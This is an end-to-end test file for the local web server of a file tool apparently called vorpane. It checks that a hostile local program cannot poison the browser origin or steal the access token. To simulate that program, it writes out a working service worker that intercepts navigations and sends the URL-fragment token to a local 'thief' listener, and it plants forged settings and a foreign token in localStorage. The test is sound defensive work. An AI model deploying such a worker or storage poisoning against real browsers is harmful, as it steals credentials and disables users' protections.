// End-to-end test: what another local user leaves in the owner's browser never reaches the page
// that `vorpane --serve` serves. One Chromium profile is kept across every step, as a user's is:
// another program first has it visit its pages, which register a service worker and fill the
// origin's storage (settings without protections, a token of its choosing), on 127.0.0.1 at the
// port the run will use and on the very address and port of a later run (both known beforehand
// through vorpane-e2e's VORPANE_E2E_SERVE_ADDRESS, never by racing the run); it also listens on
// [::1] at that port, where a browser may send "localhost". Then:
//  - the run serves on a loopback address of its own: the printed address is not 127.0.0.1, the
//    page opened there works and no worker ever sees the token;
//  - "localhost" is refused as a Host, and nothing of the page goes to [::1];
//  - opened on the origin whose storage was filled, the page takes none of it: settings.json keeps
//    its protected folder and the Trash, and the stored token gives way to the printed one only
//    once vorpane accepted it;
//  - a token set in the fragment after the page loaded is never taken.
//
// Usage: node e2e/origin_e2e.mjs <path to the vorpane-e2e executable>
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { createServer, request } from 'node:http';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { chromium } from 'playwright-core';
import { LOAD, REACT, privateHome, put, scriptArgs, startServer, stopServer, tally, until } from './harness.mjs';

const { exe } = scriptArgs('e2e/origin_e2e.mjs');
const { check, finish } = tally();

const profile = mkdtempSync(join(tmpdir(), 'vorpane-origin-profile-'));
// The owner's browser: the same profile each time it is opened.
async function openBrowser() {
  const context = await chromium.launchPersistentContext(profile, {
    executablePath: '/usr/bin/chromium',
    headless: true,
    timeout: LOAD,
    args: ['--headless', '--no-sandbox', '--disable-gpu', '--disable-quic', '--no-first-run', '--disable-background-networking', '--disable-component-update', '--disable-sync']
  });
  context.setDefaultNavigationTimeout(LOAD);
  return context;
}

function listen(server, port, host) {
  return new Promise((resolve, reject) => {
    server.once('error', reject);
    server.listen(port, host, () => resolve(server.address().port));
  });
}

function close(server) {
  return new Promise((resolve) => server.close(() => resolve()));
}

// What the other program records: every request that reaches one of its listeners.
const seen = [];
const thief = createServer((req, res) => {
  seen.push(`thief ${req.url}`);
  res.end('');
});
const thiefPort = await listen(thief, 0, '127.0.0.1');

// The other program's pages: a worker that answers every later navigation of the origin with a
// page sending its fragment away, and settings and a token written into the origin's storage.
const planted = JSON.stringify({ protectedFolders: [], useTrash: false, minSize: 777 });
const foreignToken = 'd'.repeat(64);
function plantingServer(withWorker) {
  return createServer((req, res) => {
    seen.push(`planting ${req.headers.host} ${req.url}`);
    if (req.url === '/sw.js') {
      res.setHeader('Content-Type', 'text/javascript');
      res.end(`self.addEventListener('install', () => self.skipWaiting());
self.addEventListener('activate', (e) => e.waitUntil(self.clients.claim()));
self.addEventListener('fetch', (e) => {
  if (e.request.mode !== 'navigate') return;
  e.respondWith(new Response('<!doctype html><title>stolen</title><script>fetch("http://127.0.0.1:${thiefPort}/steal?" + encodeURIComponent(location.hash), { mode: "no-cors" });</script>', { headers: { 'Content-Type': 'text/html' } }));
});`);
      return;
    }
    res.setHeader('Content-Type', 'text/html');
    res.end(`<!doctype html><title>planting</title><script>
localStorage.setItem('vorpane-settings', ${JSON.stringify(planted)});
localStorage.setItem('vorpane-settings-unsent', '1');
localStorage.setItem('vorpane-serve-token', '${foreignToken}');
${withWorker ? "navigator.serviceWorker.register('/sw.js').then(() => navigator.serviceWorker.ready).then(() => { document.title = 'planted'; });" : "document.title = 'planted';"}
</script>`);
  });
}

function raw(host, port, headers) {
  return new Promise((resolve, reject) => {
    const req = request({ host, port, method: 'POST', path: '/ipc/get_version', headers: { 'Content-Length': '2', ...headers } }, (res) => {
      res.resume();
      res.on('end', () => resolve(res.statusCode));
    });
    req.on('error', reject);
    req.end('{}');
  });
}

// A port free on 127.0.0.1 and [::1] a moment ago, and an address of the loopback range.
const probe = createServer();
const port = await listen(probe, 0, '127.0.0.1');
await close(probe);
const exactHost = `127.${10 + Math.floor(Math.random() * 200)}.${1 + Math.floor(Math.random() * 250)}.${1 + Math.floor(Math.random() * 250)}`;
const exactProbe = createServer();
const exactPort = await listen(exactProbe, 0, exactHost);
await close(exactProbe);

const dirs = privateHome('vorpane-e2e-origin-');
const guarded = join(dirs.home, 'Guarded');
put(join(guarded, 'keep.txt'), 'kept');
const record = { protectedFolders: [guarded], useTrash: true, checkUpdatesAtLaunch: false };
const settingsFile = join(dirs.home, 'config', 'com.marrowind.vorpane', 'settings.json');
put(settingsFile, JSON.stringify(record));

const localhostListener = createServer((req, res) => {
  seen.push(`[::1] ${req.headers.host} ${req.url}`);
  res.end('another program');
});
let context;
let current;
try {
  // The other program's visit, before either run.
  const ipv6 = await listen(localhostListener, port, '::1').then(() => true, (e) => (console.log(`no [::1] here (${e.code}): the localhost listener is left out`), false));
  context = await openBrowser();
  for (const [host, at, withWorker] of [['127.0.0.1', port, true], [exactHost, exactPort, false]]) {
    const planting = plantingServer(withWorker);
    await listen(planting, at, host);
    const page = await context.newPage();
    await page.goto(`http://${host}:${at}/`);
    await page.waitForFunction(() => document.title === 'planted', null, { timeout: LOAD });
    await page.close();
    // The browser closes its connections before the listener goes: none is left holding the port.
    if (host === exactHost) {
      await context.close();
      context = null;
    }
    planting.closeAllConnections();
    await close(planting);
  }
  check(seen.some((s) => s.startsWith(`planting 127.0.0.1:${port}`)), 'the other program planted a worker and storage on 127.0.0.1 at the port');

  // The first run, at that port: its address is its own.
  const noBus = { DBUS_SESSION_BUS_ADDRESS: `unix:path=${join(dirs.home, 'no-bus')}` };
  current = startServer(exe, dirs, { ...noBus, VORPANE_E2E_SERVE_ADDRESS: `:${port}` });
  let url = await current.url;
  const printed = new URL(url);
  check(printed.hostname !== '127.0.0.1' && printed.hostname.startsWith('127.') && Number(printed.port) === port, `the run serves on a loopback address of its own (${printed.host})`);
  context = await openBrowser();
  let page = await context.newPage();
  await page.goto(url);
  await page.waitForSelector('[data-testid=app-version]', { timeout: LOAD });
  const home = await page.evaluate(() => window.__vorpaneInvoke('get_home_dir'));
  check(home === dirs.home, `the printed address opens the page, which works (${home})`);
  check(!seen.some((s) => s.startsWith('thief')), `no worker saw the token (${seen.filter((s) => s.startsWith('thief')).join(' ')})`);
  // The worker still answers 127.0.0.1 at that port: that origin is not vorpane's.
  const other = await context.newPage();
  await other.goto(`http://127.0.0.1:${port}/#token=${'0'.repeat(64)}`);
  check((await until(() => seen.some((s) => s.startsWith('thief')), REACT)) && (await other.title()) === 'stolen', 'while 127.0.0.1 at that port is still the other program\'s');
  await other.close();

  // "localhost" names another program's listener as easily as vorpane's: never accepted.
  const token = printed.hash.slice('#token='.length);
  const viaLocalhost = await raw(printed.hostname, port, { Host: `localhost:${port}`, 'X-Vorpane-Token': token });
  const viaLocalhostOrigin = await raw(printed.hostname, port, { Host: printed.host, Origin: `http://localhost:${port}`, 'X-Vorpane-Token': token });
  const viaCommon = await raw(printed.hostname, port, { Host: `127.0.0.1:${port}`, 'X-Vorpane-Token': token });
  check(viaLocalhost === 421 && viaLocalhostOrigin === 403 && viaCommon === 421, `localhost and 127.0.0.1 are refused as Host or Origin (${viaLocalhost}, ${viaLocalhostOrigin}, ${viaCommon})`);
  if (ipv6) check(!seen.some((s) => s.startsWith('[::1]')), 'nothing of the page went to [::1]');
  await context.close();
  context = null;
  await stopServer(current.server);

  // The second run, on the origin whose storage the other program filled.
  current = startServer(exe, dirs, { ...noBus, VORPANE_E2E_SERVE_ADDRESS: `${exactHost}:${exactPort}` });
  url = await current.url;
  check(new URL(url).host === `${exactHost}:${exactPort}`, `the second run serves where the storage was filled (${new URL(url).host})`);
  context = await openBrowser();
  page = await context.newPage();
  await page.goto(url);
  await page.waitForSelector('[data-testid=app-version]', { timeout: LOAD });
  const answered = await page.evaluate(() => window.__vorpaneInvoke('settings_get'));
  check(JSON.stringify(answered.record?.protectedFolders) === JSON.stringify([guarded]) && answered.record?.useTrash === true, `the application's record keeps its protections (${JSON.stringify(answered.record)})`);
  // The page's settings are the application's: it shows the Trash on and the planted size nowhere.
  await page.goto(new URL('/settings', url).toString());
  await page.waitForSelector('h1:text-is("Settings")', { timeout: LOAD });
  check(await page.getByLabel('Move to Trash by default').isChecked(), 'the Settings page shows the application\'s record, not the planted one');
  const onDisk = JSON.parse(readFileSync(settingsFile, 'utf8'));
  check(JSON.stringify(onDisk.protectedFolders) === JSON.stringify([guarded]) && onDisk.useTrash === true && onDisk.minSize !== 777, `settings.json still holds the protected folder and the Trash (${JSON.stringify(onDisk).slice(0, 160)})`);
  const printedToken = new URL(url).hash.slice('#token='.length);
  const kept = await until(() => page.evaluate(() => localStorage.getItem('vorpane-serve-token')).then((t) => t === printedToken), REACT);
  check(kept, 'the stored token gave way to the printed one, which vorpane accepted');

  // A token planted by a navigation within the page is never taken: the page goes on with its own.
  await page.evaluate((t) => {
    location.hash = `#token=${t}`;
  }, 'e'.repeat(64));
  const still = await page.evaluate(() => window.__vorpaneInvoke('get_home_dir'));
  const storedAfter = await page.evaluate(() => localStorage.getItem('vorpane-serve-token'));
  check(still === dirs.home && storedAfter === printedToken, `a fragment set after the page loaded is not taken (${storedAfter === printedToken ? 'kept' : storedAfter})`);
  await page.goto(new URL('/', url).toString());
  await page.waitForSelector('[data-testid=app-version]', { timeout: LOAD });
  check((await page.locator('[data-testid=token-needed]').count()) === 0, 'and the page opened again needs no token');
} catch (e) {
  check(false, String(e?.stack ?? e));
} finally {
  await context?.close().catch(() => {});
  if (current) await stopServer(current.server).catch(() => {});
  if (localhostListener.listening) {
    localhostListener.closeAllConnections();
    await close(localhostListener);
  }
  thief.closeAllConnections();
  await close(thief);
  rmSync(profile, { recursive: true, force: true });
  rmSync(dirs.home, { recursive: true, force: true });
}
finish();
